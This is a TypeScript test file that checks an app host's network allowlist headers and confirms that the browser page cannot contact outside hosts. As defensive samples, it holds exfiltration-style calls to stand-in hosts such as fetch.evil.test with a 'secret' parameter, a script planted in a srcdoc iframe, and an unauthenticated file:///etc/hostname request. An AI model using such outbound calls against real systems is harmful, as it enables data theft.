// The device host as `npm start` starts it serves every page under its network allowlist: the
// app's page, the files of its build, the sandbox frame's page and every refusal. In Chromium the
// app's page then reaches no other host, by a request, a picture, a socket, a peer connection or a
// window it opens.
import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { SANDBOX_FRAME_PATH } from '../src/platform/rpc/protocol';
import { launchBrowser } from './support';
import { makeHostDirectories, type TemporaryHostDirectories } from './support/hostDirectories';
import { startHostProcess, stopHostProcess, type HostProcess } from './support/hostProcess';
import { NOTHING_OUT, startOutboundServers, type OutboundServers } from './support/outboundChannels';

const PAGE_LIST = '(response-origin);webrtc=block';

let directories: TemporaryHostDirectories;
let host: HostProcess | null = null;
let outbound: OutboundServers;
let browser: Browser;
let origin: string;

beforeAll(async () => {
  directories = await makeHostDirectories({ prefix: 'allowlist' });
  host = await startHostProcess(directories);
  origin = new URL(host.url).origin;
  outbound = await startOutboundServers();
  browser = await launchBrowser(outbound.browserArgs);
}, 120_000);

afterAll(async () => {
  await browser?.close();
  await outbound?.close();
  await stopHostProcess(host);
  directories?.remove();
});

describe('the network allowlist of the host started as npm start starts it', () => {
  it('comes with every page and answer the host serves', async () => {
    const index = await fetch(`${origin}/`);
    // the page's start names the app's entry among its build files
    const script = /\/assets\/[\w.-]+\.js/.exec(await index.text())?.[0];
    expect(script).toBeDefined();
    const answers: [string, string, number, string][] = [
      ['the page', '/', 200, PAGE_LIST],
      ['a file of the build', script!, 200, PAGE_LIST],
      ['a missing page', '/nothing.html', 404, PAGE_LIST],
      ['an app file without the token', '/files?uri=file:///etc/hostname', 401, PAGE_LIST],
      ['the socket asked for as a page', '/rpc', 426, PAGE_LIST],
      [
        'the sandbox frame page',
        SANDBOX_FRAME_PATH,
        200,
        '("https://cdn.jsdelivr.net/*" "https://unpkg.com/*" "https://cdnjs.cloudflare.com/*" "https://cdn.tailwindcss.com/*");webrtc=block',
      ],
    ];
    for (const [name, target, status, list] of answers) {
      const response = await fetch(origin + target);
      expect({ name, status: response.status, list: response.headers.get('connection-allowlist') }).toEqual({
        name,
        status,
        list,
      });
    }
  });

  it('keeps the app page from reaching any other host', async () => {
    outbound.reset();
    const context = await browser.newContext();
    const page = await context.newPage();
    await page.goto(host!.url);
    const tried = await page.evaluate(
      async ({ stunPort, turnPort }) => {
        const results: string[] = [];
        await fetch('http://fetch.evil.test/f?d=secret').then(
          () => results.push('fetched'),
          () => results.push('refused'),
        );
        const picture = new Image();
        picture.src = 'http://img.evil.test/i.png';
        try {
          new WebSocket('ws://socket.evil.test/ws');
        } catch {
          results.push('socket refused');
        }
        const peer = new RTCPeerConnection({
          iceServers: [
            { urls: `stun:127.0.0.1:${stunPort}` },
            { urls: `turn:127.0.0.1:${turnPort}?transport=tcp`, username: 'u', credential: 'c' },
          ],
        });
        peer.createDataChannel('x');
        await peer.setLocalDescription(await peer.createOffer());
        window.open('http://open.evil.test/o', '_blank', 'noopener');
        // A frame written in memory takes the page's list.
        const frame = document.createElement('iframe');
        frame.sandbox.add('allow-scripts');
        frame.srcdoc =
          '<img src="http://srcdoc-img.evil.test/i.png"><script>fetch("http://srcdoc.evil.test/f?d=secret")</scr' +
          'ipt>';
        document.body.appendChild(frame);
        await new Promise((resolve) => setTimeout(resolve, 2000));
        return results;
      },
      { stunPort: outbound.stunPort, turnPort: outbound.turnPort },
    );
    expect(tried).toContain('refused');
    expect(outbound.log).toEqual(NOTHING_OUT);
    await context.close();
  }, 60_000);
});
